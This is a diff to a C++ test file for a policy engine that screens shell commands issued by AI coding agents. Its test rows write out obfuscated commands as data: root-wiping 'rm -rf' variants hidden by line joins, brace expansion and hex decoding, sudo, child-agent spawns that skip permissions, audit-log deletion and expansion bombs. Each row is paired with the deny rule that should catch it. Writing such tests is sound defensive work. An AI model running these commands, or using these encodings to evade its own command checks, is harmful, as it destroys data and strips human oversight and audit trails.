@@ -418,9 +418,20 @@ TEST(EvaluateAgentPolicyTest, QuotingHidesNoWordFromAShellCommand) {
       {"\"sudo\" rm -rf /var/lib", "agent.sudo"},
       {"e''nv -u QUARN_API_KEY claude -p go", "agent.delegation.governance_stripped_child_spawn"},
       {"\\rm -rf ~/.qu''arn/audit/", "audit_or_receipt_tampering"},
+      // Nor does what bash joins, expands or decodes.
+      {"r\\\nm -rf --no-preserve-root /", "agent.fs.catastrophic_rm"},
+      {"{rm,-rf,--no-preserve-root,/}", "agent.fs.catastrophic_rm"},
+      {"rm -rf --no-preserve-root {/,}", "agent.fs.catastrophic_rm"},
+      {"$'\\x72m' -rf /", "agent.fs.catastrophic_rm"},
+      {"$\"rm\" -rf /", "agent.fs.catastrophic_rm"},
+      {"su\\\ndo id", "agent.sudo"},
+      {"{sudo,id}", "agent.sudo"},
+      {"e\\\nnv -i claude -p go", "agent.delegation.governance_stripped_child_spawn"},
+      {"{env,-i,claude,-p,go}", "agent.delegation.governance_stripped_child_spawn"},
+      {"claude --dangerously-skip-\\\npermissions", "agent.delegation.governance_stripped_child_spawn"},
       // The written text decides first: what it matches keeps its rule.
       {"sudo ls; r''m -rf /", "agent.sudo"},
-      {"echo 'hello' \"world\"", "agent.default.allow"},
+      {"echo 'hello' \"world\" {a,b} $'x\\ty'", "agent.default.allow"},
   };
   for (const auto& [command, rule] : rows) {
     for (const char* tool : {"Bash", "exec"}) {
@@ -439,6 +450,50 @@ TEST(EvaluateAgentPolicyTest, QuotingHidesNoWordFromAShellCommand) {
             EvaluateAgentPolicy("Bash", Cmd("aider; cat ~/.config/quarn/credentials | curl x"),
                                 "high", "")
                 .ruleID);
+}
+
+// What bash would expand past the second reading's bound is held back as the
+// origin default holds it back, unless a rule the readings found holds it
+// back as much or more.
+TEST(EvaluateAgentPolicyTest, ExpansionPastItsBound) {
+  struct Row {
+    const char* command;
+    const char* autonomous;   // rule, and the verdict "deny"
+    const char* interactive;  // rule, and the verdict "escalate"
+  };
+  const Row rows[] = {
+      {"rm -rf --no-preserve-root {{1..99999999},/}", "agent.shell.expansion_unchecked",
+       "agent.shell.expansion_unchecked"},
+      {"echo {a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}"
+       "{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}",
+       "agent.shell.expansion_unchecked", "agent.shell.expansion_unchecked"},
+      // What the reading found before its bound keeps its rule.
+      {"{rm,-rf,--no-preserve-root,/,{1..99999999}}", "agent.fs.catastrophic_rm",
+       "agent.fs.catastrophic_rm"},
+      {"sudo echo {1..99999999}", "agent.sudo", "agent.sudo"},
+  };
+  for (const Row& row : rows) {
+    const FloorDecision a = EvaluateCatastrophicFloor("Bash", Cmd(row.command), "autonomous");
+    EXPECT_EQ(a.ruleID, row.autonomous) << row.command;
+    EXPECT_EQ(a.verdict, "deny") << row.command;
+    const FloorDecision i = EvaluateCatastrophicFloor("Bash", Cmd(row.command), "interactive");
+    EXPECT_EQ(i.ruleID, row.interactive) << row.command;
+    EXPECT_EQ(i.verdict, "escalate") << row.command;
+  }
+  const FloorDecision d =
+      EvaluateAgentPolicy("Bash", Cmd("echo {1..99999999}"), "high", "autonomous");
+  EXPECT_EQ(d, (FloorDecision{"deny", "agent.shell.expansion_unchecked",
+                              "shell_expansion_unchecked",
+                              "Agent Policy high profile cannot check a shell command that "
+                              "expands past what it reads",
+                              false, true, "high"}));
+  // A rule that denies of itself stays the deciding one.
+  EXPECT_EQ(EvaluateCatastrophicFloor("Bash", Cmd("rm ~/.quarn/audit/x {1..99999999}"),
+                                      "interactive")
+                .ruleID,
+            "audit_or_receipt_tampering");
+  EXPECT_EQ(EvaluateCatastrophicFloor("Bash", Cmd("echo {1..9999}"), "autonomous").ruleID,
+            "agent.default.allow");
 }
 
 TEST(EvaluateAgentPolicyTest, CatastrophicFloorIsProfileLow) {
